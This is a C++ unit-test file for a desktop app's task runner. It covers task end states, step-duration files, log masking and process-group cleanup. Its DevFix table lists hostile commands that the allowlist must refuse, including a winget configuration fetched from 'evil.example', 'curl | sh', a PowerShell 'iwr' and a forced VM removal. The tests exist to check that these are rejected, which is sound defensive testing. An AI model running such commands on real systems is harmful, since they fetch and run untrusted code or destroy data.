/*
 * Checks how a task's run becomes its final record: the state, the result's members, the detail
 * lines, the step marks, and what reached the browser, the clipboard and the log. Most tests
 * script the fake program's answers by argument line, call run on a fixture, then compare the
 * returned task and the calls the fake noted. The table tests build a new fixture for each run, so
 * no answer or recording carries over. The EndTask tests skip the program and hand an outcome
 * straight to end_task. A stop is a shared flag that a second thread sets while run blocks the
 * test's own thread. The refusal tests also require an empty call list, which shows that the check
 * came before the program was started.
 */
#include "desktop/src/tray/task_run.hpp"

#include <signal.h>

#include <fstream>
#include <limits>
#include <sstream>
#include <thread>

#include <gtest/gtest.h>

#include "cli/src/base/records/json_parse.hpp"
#include "desktop/src/core/log.hpp"
#include "desktop/src/ops/workspace_editor.hpp"
#include "desktop/src/tray/task_work.hpp"
#include "testing/fake_tavrel.hpp"
#include "testing/temp_dir.hpp"

namespace tavrel::desktop {
namespace {

using nlohmann::json;

// The fake command-line program, a host whose opener and clipboard record what they were handed,
// a fixed clock, and every published record kept as its text.
struct TaskRunFixture {
  testing::FakeTavrel fake;
  testing::TempDir dir{"task-run"};
  Cli cli;
  TaskHost host;
  /// The task's portal address.
  std::optional<std::string> portal;
  std::vector<std::string> opened;
  // Read when a page is opened, not at construction, so a test can set it any time before run.
  bool opener_fails = false;
  std::vector<std::pair<std::string, std::chrono::milliseconds>> copied;
  std::vector<std::chrono::seconds> pauses;
  std::vector<std::string> published;
  // Atomic because the stop tests set it from another thread while the run is reading it.
  std::shared_ptr<std::atomic<bool>> stop = std::make_shared<std::atomic<bool>>(false);
  // Does not move by itself: a task ends at 1000 and its steps take 0 seconds unless a test
  // replaces host.now.
  std::uint64_t clock = 1000;

  // The callbacks below capture this and push into the members, so the fixture must not be copied
  // or moved once built. They also run without a lock, so the vectors are to be read after run has
  // returned.
  TaskRunFixture() {
    cli.path = testing::FakeTavrel::program();
    host.open_address = [this](const std::string& url) -> std::expected<void, std::string> {
      if (opener_fails) return std::unexpected(std::string("no browser"));
      opened.push_back(url);
      return {};
    };
    host.copy_text = [this](std::string_view text, std::chrono::milliseconds delay) -> std::expected<void, std::string> {
      copied.emplace_back(std::string(text), delay);
      return {};
    };
    host.now = [this] { return clock; };
    // Records the wait and returns at once, so a task that pauses for most of a minute still tests
    // in no time.
    host.pause = [this](std::chrono::seconds wait) { pauses.push_back(wait); };
    // Calls the real open_workspace_editor, so its checks of the name and the editor are tested
    // too. Both openers it is given refuse, so no editor is started even if the checks pass.
    host.open_workspace_editor = [this](const std::string& name, const std::string& how) {
      // Takes any number and type of arguments, so the one lambda serves for both opener
      // parameters whatever each is called with.
      const auto refuse = [](auto&&...) -> std::expected<void, std::string> { return std::unexpected(std::string("no opener")); };
      return open_workspace_editor(cli, Env({}, dir.path().string()), name, how, refuse, refuse);
    };
  }

  // Inside this fixture's temporary folder. The file is absent until a test writes it or a done
  // run saves its durations, and some tests check exactly that.
  std::filesystem::path step_times() const { return dir.file("settings/step-times.json"); }

  Task run(TaskKind kind, nlohmann::json args = nlohmann::json::object()) {
    // Blocks until the task has ended. The portal is empty unless a test sets it, and then setup
    // has no address to fall back on.
    return run_task(TaskRequest{"t-1", std::move(args), kind}, cli, host, stop,
                    [this](const Task& task) { published.push_back(task_direct_text(task)); }, step_times(), portal);
  }

  /// The calls' arguments without the final --json, one a line.
  std::vector<std::string> calls() const {
    std::vector<std::string> out;
    std::istringstream in(fake.calls());
    for (std::string line; std::getline(in, line);) {
      // Cuts the seven characters of " --json", the leading space included: "vm up --json" becomes
      // "vm up". A line without that ending is kept whole.
      if (line.ends_with(" --json")) line.resize(line.size() - 7);
      out.push_back(line);
    }
    return out;
  }
};

/// A result line.
std::string result_line(bool ok, int code, const nlohmann::json& data, const std::string& error = "") {
  // nlohmann reads a brace list as an object when each element is a pair that begins with a
  // string, and as an array otherwise. The tables below lean on this, and write json::array where
  // a list of pairs must stay a list.
  nlohmann::json line = {{"type", "result"}, {"ok", ok}, {"code", code}, {"data", data}};
  // An empty text leaves the member out, so the answer has no error at all instead of an empty
  // one.
  if (!error.empty()) line["error"] = error;
  return line.dump();
}

// A task caught in the middle: started at 100, with its first step in progress since 100. Ended at
// 130, that step has taken 30 seconds.
Task running(TaskKind kind) {
  Task task = start_task("t", kind, json::object(), 100);
  // A kind may begin without steps, and then there is none to mark.
  if (!task.steps.empty()) {
    task.steps[0].state = StepState::kNow;
    task.steps[0].since = 100;
  }
  return task;
}

// Each row hands end_task an outcome and the stop flag, and names the state that must follow. The
// flag alone does not decide: a VM start whose error comes with the flag set ends stopped, while a
// development run that gives an error text with the flag set ends failed.
TEST(EndTask, DecidesTheStateFromTheOutcome) {
  struct Case {
    std::string name;
    TaskKind kind;
    // Either the JSON the work answered or the text of its error.
    TaskOutcome outcome;
    bool stop = false;
    TaskState state;
    json result;
    // Compared only when set, as is the detail below; a row that leaves them out says nothing
    // about them.
    std::optional<StepState> first_step = std::nullopt;
    std::optional<std::string> detail = std::nullopt;
  };
  // The message is there to be dropped: the expected result keeps needs_browser, url and opened.
  const json browser = {{"needs_browser", true}, {"url", "https://x.lab/"}, {"opened", true}, {"message", "m"}};
  // A result has a fixed set of members for its kind, and one the answer lacks is written as null:
  // a start that answers just a name still gets site, error, state and the rest. For a development
  // run the details are left out of the result, and a failure's error and reason are joined by a
  // dash into one detail line in which the token's value is hidden.
  const std::vector<Case> cases = {
      {"setup refused: needs you, its error the detail", TaskKind::kSetup, json{{"ok", false}, {"error", "admin needed"}},
       false, TaskState::kNeedsYou,
       {{"ok", false}, {"error", "admin needed"}, {"next", nullptr}, {"admin", nullptr}, {"commands", nullptr}},
       std::nullopt, "admin needed"},
      {"browser page: the step stays now", TaskKind::kVmStart, browser, false, TaskState::kNeedsYou,
       {{"needs_browser", true}, {"url", "https://x.lab/"}, {"opened", true}}, StepState::kNow},
      {"stopped run", TaskKind::kVmStart, std::unexpected(std::string("stopped")), true, TaskState::kStopped, nullptr,
       StepState::kFailed},
      {"failed run", TaskKind::kVmStart, std::unexpected(std::string("tavrel did not answer in time")), false,
       TaskState::kFailed, nullptr, StepState::kFailed, "tavrel did not answer in time"},
      {"done: every step done", TaskKind::kVmStart, json{{"name", "dev"}}, false, TaskState::kDone,
       {{"name", "dev"}, {"site", nullptr}, {"error", nullptr}, {"state", nullptr}, {"sign_out", nullptr},
        {"reboot", nullptr}, {"reboot_pending", nullptr}},
       StepState::kDone},
      {"development error text", TaskKind::kSiteDev, std::unexpected(std::string("no folder")), true, TaskState::kFailed,
       {{"failed", true}, {"error", "no folder"}}, std::nullopt, "no folder"},
      {"development stop", TaskKind::kSiteDev, json{{"stopped", true}, {"details", {"a"}}}, true, TaskState::kStopped,
       {{"stopped", true}}},
      {"development failure: error and reason", TaskKind::kSiteDev,
       json{{"failed", true}, {"error", "npm failed"}, {"reason", "token=abc123"}, {"details", {"tavrel exited 1"}}}, false,
       TaskState::kFailed, {{"failed", true}, {"error", "npm failed"}, {"reason", "token=abc123"}}, std::nullopt,
       "npm failed \u2014 token=[hidden]"},
      {"development answer of another shape", TaskKind::kSiteDev, json{{"ok", true}}, false, TaskState::kFailed,
       {{"failed", true}}},
  };
  for (const Case& c : cases) {
    SCOPED_TRACE(c.name);
    const Task task = end_task(running(c.kind), c.outcome, c.stop, 130);
    // Compared by name, so a failing row prints words and not the enum's bytes.
    EXPECT_EQ(task_state_name(task.state), task_state_name(c.state));
    EXPECT_EQ(task.result, c.result);
    EXPECT_EQ(task.ended, 130u);
    if (c.first_step) {
      EXPECT_EQ(task.steps[0].state, *c.first_step);
      // 130 less the 100 at which running() began the step. The page that needs the person has its
      // time set too, although its step stays in progress.
      EXPECT_EQ(task.steps[0].took, 30u);
    }
    if (c.detail) {
      // Stops the test here if there is no detail, because back() on an empty vector is undefined.
      ASSERT_FALSE(task.detail.empty());
      EXPECT_EQ(task.detail.back(), *c.detail);
    }
  }
}

// The steps follow the rows of the answer by id: a was done and stays done, b was refused and
// turns failed. One done row beside one refused row is what makes the failure partial.
TEST(EndTask, AComponentsFailureMarksItsStepsAndPartial) {
  Task task = start_task("t", TaskKind::kComponentsUpdate, json::object(), 0);
  // Replaces the steps that start_task made with two of the same key, which differ just in the id
  // among their arguments.
  task.steps = {Step{.key = "component", .args = {{"id", "a"}}, .state = StepState::kDone},
                Step{.key = "component", .args = {{"id", "b"}}, .state = StepState::kNow}};
  const json outcome = {{"failed", true}, {"error", "b failed"},
                        {"results", {{{"id", "a"}, {"outcome", "done"}}, {{"id", "b"}, {"outcome", "refused"}}}}};
  const Task ended = end_task(task, outcome, false, 5);
  EXPECT_EQ(ended.state, TaskState::kFailed);
  EXPECT_TRUE(ended.partial);
  EXPECT_EQ(ended.steps[0].state, StepState::kDone);
  EXPECT_EQ(ended.steps[1].state, StepState::kFailed);
  EXPECT_EQ(ended.detail.back(), "b failed");
}

// The log is one list for the whole process, so each expectation reads the last line directly
// after the end_task call that wrote it. A log line written between the two would break the test.
TEST(EndTask, TheEndLogLineIsCutAndMasked) {
  Task task = running(TaskKind::kRepair);
  (void)end_task(task, std::unexpected(std::string(500, 'x') + " token=abc"), false, 1);
  const std::string logged = recent_log_lines().back();
  // The reason is cut to 400 characters: of the 500 letters 400 remain, and the words after them
  // are gone with the rest.
  EXPECT_EQ(logged, "task repair failed: " + std::string(400, 'x'));
  (void)end_task(running(TaskKind::kRepair), json{{"ok", false}}, false, 1);
  // A repair that answers ok false without an error ends as needs_you, and the line has a fixed
  // text in the reason's place.
  EXPECT_EQ(recent_log_lines().back(), "task repair needs_you: no reason given");
  (void)end_task(running(TaskKind::kRepair), std::unexpected(std::string("a\n2026 forged line")), false, 1);
  // The line break becomes a space, so a reason that holds one cannot look like two entries in the
  // log.
  EXPECT_EQ(recent_log_lines().back(), "task repair failed: a 2026 forged line");
}

// The fake reports one step and then never ends, so the run can return only because the flag was
// set and the child was ended.
TEST(Runner, PublishesEveryLineAndStopsItsChild) {
  TaskRunFixture f;
  f.fake.answer("vm up", R"({"type":"step","key":"vm.starting"})"
                         "\n@hang");
  std::thread stopper([&] {
    // Leaves the child time to start and to have its step line read. A stop that came first would
    // find no step in progress, and the checks of the steps and records below would fail.
    std::this_thread::sleep_for(std::chrono::milliseconds(600));
    f.stop->store(true);
  });
  const Task task = f.run(TaskKind::kVmStart);
  // Joined before the first check that can leave the test: destroying a thread that is still
  // joinable ends the whole process.
  stopper.join();
  EXPECT_EQ(task.state, TaskState::kStopped);
  // A stopped start has no answer to show, so the result is null and not an empty object.
  EXPECT_TRUE(task.result.is_null());
  EXPECT_EQ(task.steps[0].state, StepState::kFailed);
  // The three are a record from before the step line, at index 0, the one with the step in
  // progress, at index 1, and the one with the end.
  ASSERT_GE(f.published.size(), 3u);
  EXPECT_NE(f.published[1].find(R"("state":"now")"), std::string::npos);
  // The last record published must equal the returned task to the character, or a page that
  // follows the records would show another end than the caller sees.
  EXPECT_EQ(f.published.back(), task_direct_text(task));
  EXPECT_FALSE(std::filesystem::exists(f.step_times())) << "only a done task teaches durations";
}

// The run reports pulling and creating. The file must have no entry for pulling, but one for each
// later step the fake never named, because a done task finishes them too.
TEST(StepTimes, TheFirstCreateWritesWhatRanWithoutPulling) {
  TaskRunFixture f;
  f.fake.answer("vm up", R"({"type":"step","key":"vm.pulling"})"
                         "\n"
                         R"({"type":"step","key":"vm.creating"})"
                         "\n" +
                             result_line(true, 0, {{"name", "dev"}}));
  const Task task = f.run(TaskKind::kVmCreate);
  ASSERT_EQ(task.state, TaskState::kDone);
  const json written = json::parse(testing::read_file(f.step_times()));
  // Each list holds a single 0 because the fixture's clock stands still. Objects compare without
  // regard to the order of their keys.
  EXPECT_EQ(written, json({{"vm_create",
                            {{"vm.creating", {0}}, {"vm.eph_enrolling", {0}}, {"vm.eph_identity", {0}},
                             {"vm.eph_install", {0}}, {"vm.eph_registering", {0}}, {"vm.renaming", {0}}}}}));
}

// Five durations are kept for a step. With 1 to 5 on file, a sixth pushes out the oldest, so the
// list still has five and now begins with 2.
TEST(StepTimes, KeepsTheLastFivePerStepAndReplacesABadFile) {
  TaskRunFixture f;
  f.dir.write("settings/step-times.json", R"({"vm_start":{"vm.starting":[1,2,3,4,5]},"vm_create":{"vm.creating":[7]}})");
  f.fake.answer("vm up", R"({"type":"step","key":"vm.starting"})"
                         "\n@sleep 10\n" +
                             result_line(true, 0, {{"name", "dev"}}));
  // Each reading moves the clock on by one second, so the new duration depends on how often the
  // runner asks for the time. That is why the checks below look at the list's length and first
  // value and not at its last.
  f.host.now = [&f] { return f.clock++; };
  const Task task = f.run(TaskKind::kVmStart);
  ASSERT_EQ(task.state, TaskState::kDone);
  // Taken from the file as it was before this run: the middle of 1, 2, 3, 4, 5 is 3.
  EXPECT_EQ(task.steps[0].estimate, 3u) << "the median of what was kept";
  const json written = json::parse(testing::read_file(f.step_times()));
  ASSERT_EQ(written["vm_start"]["vm.starting"].size(), 5u);
  EXPECT_EQ(written["vm_start"]["vm.starting"][0], 2);
  // A run rewrites its own kind's entry and must carry the other kinds over unchanged.
  EXPECT_EQ(written["vm_create"], json({{"vm.creating", {7}}}));
  // Four ways to be unusable: text that does not parse, a negative duration, a list where an
  // object belongs, and a number in place of a kind's steps.
  for (const std::string bad : {"{not json", R"({"vm_start":{"vm.starting":[-1]}})", R"([1,2])", R"({"vm_start":3})"}) {
    SCOPED_TRACE(bad);
    f.dir.write("settings/step-times.json", bad);
    // One bad value discards the file as a whole; nothing is rescued from it.
    EXPECT_TRUE(read_step_times(f.step_times()).empty());
    ASSERT_EQ(f.run(TaskKind::kVmStart).state, TaskState::kDone);
    // The next done run replaces the bad file with a new one that holds just its own kind, hence
    // one member.
    EXPECT_EQ(json::parse(testing::read_file(f.step_times())).size(), 1u);
  }
}

TEST(StepTimes, TasksEndingAtOnceEachKeepTheirDurations) {
  // Each ending reads the file, adds its own and writes it back: one that read before another's
  // write must not write over what that one added.
  TaskRunFixture f;
  f.fake.answer("vm up", result_line(true, 0, {{"name", "dev"}}));
  // Must not exceed five, the number of durations kept for a step: with six runs the oldest would
  // be dropped and the count below could not match.
  constexpr int kRuns = 4;
  std::vector<std::thread> runs;
  for (int i = 0; i < kRuns; ++i) {
    // Takes i by copy, since the loop changes it while the thread is starting. The fixture is
    // shared, so the runs meet at one step-times file.
    runs.emplace_back([&f, i] {
      // Each run has its own stop flag and no publisher: the fixture's list of published records
      // has no lock and could not take four writers.
      run_task(TaskRequest{"t-" + std::to_string(i), json::object(), TaskKind::kVmCreate}, f.cli, f.host,
               std::make_shared<std::atomic<bool>>(false), {}, f.step_times(), std::nullopt);
    });
  }
  // The file is complete only after the last run has saved its durations.
  for (std::thread& run : runs) run.join();
  // This parser returns a failure as a value, so a file damaged by overlapping writes fails the
  // assertion below instead of throwing.
  const auto written = records::parse_json_value(testing::read_file(f.step_times()));
  ASSERT_TRUE(written.has_value());
  ASSERT_TRUE(written->is_object());
  const json& steps = (*written)["vm_create"];
  ASSERT_FALSE(steps.empty());
  // Four runs add four durations to each step. A smaller count means that one run wrote back a
  // file it had read before another's write.
  for (const auto& [key, durations] : steps.items()) EXPECT_EQ(durations.size(), std::size_t{kRuns}) << key;
}

// The development run against the fake's `dev tavrelng --target site --run`.
struct DevRunCase {
  std::string name;
  // The fake's script: a line beginning with @ is an instruction to the fake, and the others are
  // its output.
  std::string lines;
  // Whether a second thread sets the stop flag half a second into the run.
  bool stop;
  json result;
  TaskState state;
};

// Each row scripts how the child behaves, with and without a stop, and gives the whole result the
// task must end with.
TEST(DevRun, EndsAsTheChildDoes) {
  // The line the runner builds when the folder is empty: it asks for a clone. The fake matches
  // answers by this text.
  const std::string key = "dev tavrelng --target site --run --clone";
  // The reason is 2001 characters of "ab" and line breaks. The expected text has a space for each
  // break and is cut at 500, and as 500 is 166 times 3 plus 2 it ends in "ab", with no blank left
  // to trim.
  std::string reason;
  while (reason.size() < 2000) reason += "ab\n";
  std::string cleaned;
  while (cleaned.size() < 500) cleaned += "ab ";
  cleaned.resize(500);
  // Many short progress lines, more than a pipe holds, each published as the task's record.
  std::string burst;
  // Each line is 21 bytes with its break, 420,000 in all, where a Linux pipe holds 64 KiB by
  // default. If the runner stopped reading during the cleanup, the child would block on its output
  // and never reach its result.
  for (int i = 0; i < 20000; ++i) burst += R"({"type":"log","n":1})" "\n";
  // A stop is a line on the child's input, which @stdin waits for. What the child answers then
  // decides: stopped true ends the task stopped, stopped false ends it failed, even though a stop
  // was asked for. A child that has given its result but does not exit is ended at the bound, and
  // the result still counts, whether it came before or after the stop. An exit without a result
  // gives the state stop_incomplete.
  const std::vector<DevRunCase> cases = {
      {"stop answered", "@stdin\n" + result_line(true, 0, {{"stopped", true}}), true, {{"stopped", true}},
       TaskState::kStopped},
      {"a result before the stop, then no end: ended at the bound, its result read",
       result_line(true, 0, {{"stopped", true}}) + "\n@stdin\n@hang", true, {{"stopped", true}}, TaskState::kStopped},
      {"a result after the stop, then no end: ended at the bound, its result read",
       "@stdin\n" + result_line(true, 0, {{"stopped", false}}) + "\n@hang", true, {{"failed", true}},
       TaskState::kFailed},
      {"a result just before the bound: a moment more to exit on its own",
       "@stdin\n@sleep 3500\n" + result_line(true, 0, {{"stopped", true}}) + "\n@sleep 1000\n@signals", true,
       {{"stopped", true}}, TaskState::kStopped},
      {"a burst of lines as it cleans up, then its result",
       "@stdin\n" + burst + result_line(true, 0, {{"stopped", true}}), true, {{"stopped", true}}, TaskState::kStopped},
      {"exit without a result", "@exit 3", false, {{"failed", true}, {"state", "stop_incomplete"}}, TaskState::kFailed},
      {"the reinstall question",
       result_line(false, 5, {{"state", "dependencies_reinstall_required"}, {"service", "web"}, {"replaces", "node_modules"},
                              {"runs_scripts", true}, {"actions", {"reinstall", "cancel"}}}),
       false,
       {{"actions", {"reinstall"}}, {"failed", true}, {"replaces", "node_modules"}, {"runs_scripts", true},
        {"service", "web"}, {"state", "dependencies_reinstall_required"}},
       TaskState::kFailed},
      {"code 6 clone state", result_line(false, 6, {{"state", "clone_network_failed"}}, "no network"), false,
       {{"failed", true}, {"state", "clone_network_failed"}}, TaskState::kFailed},
      {"the same state under code 1", result_line(false, 1, {{"state", "clone_network_failed"}, {"service", "-web"}}, "no network"),
       false, {{"failed", true}, {"error", "no network"}}, TaskState::kFailed},
      {"a long reason", result_line(false, 1, {{"reason", reason}, {"phase", "build"}}), false,
       {{"failed", true}, {"phase", "build"}, {"reason", cleaned}}, TaskState::kFailed},
  };
  for (const DevRunCase& c : cases) {
    SCOPED_TRACE(c.name);
    TaskRunFixture f;
    // Takes the place of the usual minute. In the row that sleeps 3500, the stop comes at 0.5 s,
    // the result at about 4.0 s, the bound at 4.5 s and the child's own exit at 5.0 s. The child
    // outlives the bound and must still be left to finish, since its result was already there.
    f.host.dev_cleanup_bound = std::chrono::seconds(4);
    f.fake.answer(key, c.lines);
    const auto started = std::chrono::steady_clock::now();
    // Stays without a thread in the rows that do not stop, which is why joinable is asked before
    // join.
    std::thread stopper;
    if (c.stop) {
      stopper = std::thread([&] {
        // Time for the child to start and, in the row that answers before the stop, to print its
        // result.
        std::this_thread::sleep_for(std::chrono::milliseconds(500));
        f.stop->store(true);
      });
    }
    const Task task = f.run(TaskKind::kSiteDev, {{"dir", ""}});
    // Must come before the end of the loop's turn: the thread uses this turn's fixture by
    // reference.
    if (stopper.joinable()) stopper.join();
    // Once stopped, the bound holds however the run answered (the stop comes at half a second).
    EXPECT_LT(std::chrono::steady_clock::now() - started, std::chrono::seconds(c.stop ? 10 : 20));
    EXPECT_EQ(task_state_name(task.state), task_state_name(c.state));
    // Compared whole, so a member too many fails the row. The reinstall question loses the cancel
    // action, and the page gets only reinstall. The state clone_network_failed is passed on under
    // code 6; under code 1 it is dropped and the error's text is kept instead. The service "-web"
    // is left out, being no plain name.
    EXPECT_EQ(task.result, c.result);
    if (c.stop) {
      // Exactly one stop line, also for a child that was ended at the bound.
      EXPECT_EQ(f.fake.read("stdin.txt"), "stop\n");
    }
    if (c.lines.ends_with("@signals")) {
      // The fake's last instruction leaves this file, so it exists only if the child got to the
      // end of its script.
      EXPECT_TRUE(f.fake.dir().exists("signals.txt")) << "ended before it could exit on its own";
    }
  }
}

// A line the runner refuses (past its budget of values) ends the development run as a stop does:
// the run is asked to stop on its input, its cleanup is let finish, and the task says why.
TEST(DevRun, ALineTooLargeStopsTheRunWithItsCleanup) {
  std::string many = "{\"type\":\"step\",\"v\":[";
  // The loop runs once more than the limit, so the empty lists alone are already past it before
  // the closing 0 is counted.
  for (std::size_t i = 0; i <= records::kMaxJsonLineValues; ++i) many += "[],";
  many += "0]}";
  TaskRunFixture f;
  f.host.dev_cleanup_bound = std::chrono::seconds(5);
  // After the long line the child waits on its input and then answers that it stopped. No thread
  // sets the flag in this test, so the stop line can come only from the runner itself.
  f.fake.answer("dev tavrelng --target site --run --clone", many + "\n@stdin\n" + result_line(true, 0, {{"stopped", true}}));
  const Task task = f.run(TaskKind::kSiteDev, {{"dir", ""}});
  const std::string why = "answer too large: a line of tavrel's output holds more than 2000000 JSON values";
  EXPECT_EQ(task.state, TaskState::kFailed);
  // The child's later stopped true does not replace the reason: the task was ended for the size of
  // the line, and it ends failed.
  EXPECT_EQ(task.result, json({{"failed", true}, {"error", why}}));
  EXPECT_EQ(f.fake.read("stdin.txt"), "stop\n");
}

// The text is cut to 500 characters and trimmed after that, so the result can be shorter than the
// limit. Trimming before the cut alone would leave a blank at the end of the first example.
TEST(DevRun, ALongReasonIsOneLineOfFiveHundred) {
  const std::string reason = std::string(499, 'r') + "\nsss";
  EXPECT_EQ(one_line_text(reason), std::string(499, 'r')) << "the line break is the 500th character, a blank trimmed";
  EXPECT_EQ(one_line_text("ab\ncd"), "ab cd");
  // U+0085, the next-line control, is two bytes in UTF-8 and becomes one space, as the tab does.
  // The blanks at both ends go.
  EXPECT_EQ(one_line_text("  a\u0085b\tc  "), "a b c");
  EXPECT_EQ(one_line_text(std::string(2000, 'x')).size(), 500u);
}

// The process's cleanup bound is the minute unless a test of the built program shortens it: the
// setting never lengthens it, and a value that is no such number leaves the minute.
TEST(DevRun, OnlyATestShortensTheCleanupBound) {
  // Whole milliseconds from 1 to 60000 are taken as given, both ends included. 60001, 0, -5 and
  // the empty text give the minute, and so does 3s: the digits before a unit are not read as 3.
  const std::pair<std::optional<std::string>, std::chrono::milliseconds> cases[] = {
      {std::nullopt, std::chrono::seconds(60)},   {"2500", std::chrono::milliseconds(2500)},
      {"1", std::chrono::milliseconds(1)},         {"60000", std::chrono::seconds(60)},
      {"60001", std::chrono::seconds(60)},         {"0", std::chrono::seconds(60)},
      {"-5", std::chrono::seconds(60)},            {"3s", std::chrono::seconds(60)},
      {"", std::chrono::seconds(60)},
  };
  for (const auto& [value, bound] : cases) {
    SCOPED_TRACE(value.value_or("unset"));
    Env::Vars vars;
    // An absent variable and an empty one are separate rows, so the variable is set only when the
    // row has a value.
    if (value) vars["TAVREL_DESKTOP_TEST_DEV_CLEANUP_MS"] = *value;
    EXPECT_EQ(dev_cleanup_bound_setting(Env(vars, "/")), bound);
  }
}

// The child starts a process of its own and then hangs, ignoring the stop. Ending the child alone
// would leave the grandchild running, so the runner has to end the whole process group.
TEST(DevRun, AChildThatIgnoresStopIsEndedWithItsGroup) {
  TaskRunFixture f;
  f.host.dev_cleanup_bound = std::chrono::seconds(2);
  // A real folder, because one that does not exist is refused before the run. With a folder given
  // the line has no --clone, and reinstall adds --reinstall-deps.
  const testing::TempDir checkout("checkout");
  f.fake.answer("dev tavrelng --target site --run --reinstall-deps", "@grandchild\n@hang");
  std::thread stopper([&] {
    std::this_thread::sleep_for(std::chrono::milliseconds(500));
    f.stop->store(true);
  });
  const auto started = std::chrono::steady_clock::now();
  const Task task = f.run(TaskKind::kSiteDev, {{"dir", checkout.path().string()}, {"reinstall", true}});
  stopper.join();
  // Stop at half a second plus a bound of two seconds makes about 2.5 s; the ten allow for a slow
  // machine.
  EXPECT_LT(std::chrono::steady_clock::now() - started, std::chrono::seconds(10));
  EXPECT_EQ(task.state, TaskState::kFailed);
  EXPECT_EQ(task.result, json({{"failed", true}, {"state", "cleanup_timeout"}}));
  // The first detail line, not the last as elsewhere in these tests.
  EXPECT_EQ(task.detail.front(), "development cleanup timed out; site routes may need repair");
  // The fake leaves the process id here, perhaps with a line break, which is cut off before the
  // path is built.
  const std::string grandchild = f.fake.read("grandchild.pid");
  // Gone, or a zombie waiting for whoever inherited it to reap it.
  auto alive = [&] {
    std::ifstream stat("/proc/" + grandchild.substr(0, grandchild.find('\n')) + "/stat");
    std::string line;
    // No such file means that the process is gone and reaped.
    if (!std::getline(stat, line)) return false;
    // The name stands in parentheses and may itself contain spaces or a parenthesis, so the last
    // one is searched for. The state letter is two places on: in "123 (sh) Z" the parenthesis is
    // at 7 and Z at 9.
    const std::size_t close = line.rfind(')');
    return close != std::string::npos && close + 2 < line.size() && line[close + 2] != 'Z';
  };
  // Looks up to 50 times, 20 ms apart, one second in all: a killed process does not vanish at the
  // moment the signal is sent.
  for (int i = 0; i < 50 && alive(); ++i) std::this_thread::sleep_for(std::chrono::milliseconds(20));
  EXPECT_FALSE(alive()) << "the grandchild outlived its group";
}

// The fix's command comes from the doctor's answer, so it is compared with the known forms before
// it is run. Each refused row must show a single doctor call, which proves that nothing was
// started, and each release row must show the release and a second doctor run after it.
TEST(DevFix, RunsOnlyTheReleaseLinesAndTheTablesPrograms) {
  // The two accepted forms, six words without a VM and eight with one. A release line without its
  // target is refused.
  const json release6 = {"tavrel", "dev", "web", "--target", "site", "--release"};
  const json release8 = {"tavrel", "dev", "web", "--target", "site", "--vm", "dev", "--release"};
  const json kWingetMise = {"winget", "install", "--id", "jdx.mise", "-e", "--source", "winget",
                            "--disable-interactivity", "--accept-source-agreements", "--accept-package-agreements"};
  // Takes the line by value, so kWingetMise stays as it is. Position 3 is the package, 6 the
  // source and 9 the last agreement: changing any of the three must lead to a refusal.
  const auto with_word = [](json line, std::size_t at, const std::string& word) {
    line[at] = word;
    return line;
  };
  // A doctor's answer with one check in order and one failed check that carries the fix, under
  // exit code 8.
  auto report = [](const json& argv, const std::string& action) {
    return result_line(false, 8, {{"checks", {{{"ok", true}}, {{"ok", false}, {"fix", {{"action", action}, {"argv", argv}}}}}}});
  };
  struct Case {
    std::string name;
    std::string action;
    json argv;
    std::vector<std::string> calls;
    // Empty when the fix must succeed; otherwise the last detail line of the failed task.
    std::optional<std::string> refusal;
  };
  // The full winget line shows that it was accepted by its other error: it passes the comparison
  // and then cannot be started, as the test's system has no winget. The refused lines say
  // unexpected command when the program is a known one, and unexpected program when it is not.
  const std::vector<Case> cases = {
      {"six elements", "release_leftovers", release6, {"dev web --doctor", "dev web --target site --release", "dev web --doctor"}},
      {"eight elements", "release_leftovers", release8,
       {"dev web --doctor", "dev web --target site --vm dev --release", "dev web --doctor"}},
      {"a short tavrel line", "release_leftovers", {"tavrel", "dev", "web", "--release"}, {"dev web --doctor"},
       "the doctor offered this fix with an unexpected command"},
      {"a tavrel line with a bad name", "release_leftovers", {"tavrel", "dev", "-rf", "--target", "site", "--release"},
       {"dev web --doctor"}, "the doctor offered this fix with an unexpected command"},
      {"another tavrel command", "release_leftovers", {"tavrel", "vm", "rm", "dev", "--yes", "--now"}, {"dev web --doctor"},
       "the doctor offered this fix with an unexpected command"},
      // winget runs what its words name: only the install of mise from winget's own source.
      {"winget's install of mise", "install_mise", kWingetMise, {"dev web --doctor"}, "the installer could not be started on this PC"},
      {"winget with a configuration", "install_mise",
       {"winget", "configure", "-f", "https://evil.example/a.dsc.yaml", "--accept-configuration-agreements"}, {"dev web --doctor"},
       "the doctor offered this fix with an unexpected command"},
      {"winget with another package", "install_mise", with_word(kWingetMise, 3, "Evil.Tool"), {"dev web --doctor"},
       "the doctor offered this fix with an unexpected command"},
      {"winget with another source", "install_mise", with_word(kWingetMise, 6, "evil"), {"dev web --doctor"},
       "the doctor offered this fix with an unexpected command"},
      {"winget with an installer's override", "install_mise", with_word(kWingetMise, 9, "--override=/S"), {"dev web --doctor"},
       "the doctor offered this fix with an unexpected command"},
      {"powershell for mise", "install_mise", {"powershell", "-c", "iwr"}, {"dev web --doctor"},
       "the doctor offered this fix with an unexpected program"},
      {"sh for mise", "install_mise", {"sh", "-c", "curl | sh"}, {"dev web --doctor"},
       "the doctor offered this fix with an unexpected program"},
      {"no command on this system", "install_mise", json::array(), {"dev web --doctor"},
       "the doctor offered this fix with an unexpected program"},
      {"restart_pc", "restart_pc", release6, {"dev web --doctor"}, R"("restart_pc" is not a fix this app runs)"},
  };
  for (const Case& c : cases) {
    SCOPED_TRACE(c.name);
    TaskRunFixture f;
    f.fake.answer("dev web --doctor.1", report(c.argv, c.action));
    // The numbered keys give the first and the second doctor call different answers: the fault is
    // there before the fix and gone after it.
    f.fake.answer("dev web --doctor.2", result_line(true, 0, {{"checks", {{{"ok", true}}}}}));
    // Answers the release line with and without --vm. A null error means that the service was put
    // back, so the release counts as complete.
    f.fake.answer("@dev web", result_line(true, 0, {{"services", {{{"service", "api"}, {"error", nullptr}}}}}));
    const Task task = f.run(TaskKind::kDevFix, {{"app", "web"}, {"action", c.action}});
    EXPECT_EQ(f.calls(), c.calls);
    if (c.refusal) {
      EXPECT_EQ(task.state, TaskState::kFailed);
      EXPECT_EQ(task.detail.back(), *c.refusal);
    } else {
      EXPECT_EQ(task.state, TaskState::kDone);
      // The result holds the second doctor's checks, which show the state after the fix.
      EXPECT_EQ(task.result, json({{"doctor", {{"checks", {{{"ok", true}}}}}}}));
    }
  }
}

TEST(DevFix, NothingToFixAndAReleaseThatLeftServices) {
  TaskRunFixture f;
  // The check names the wanted action but is ok, so there is nothing to fix.
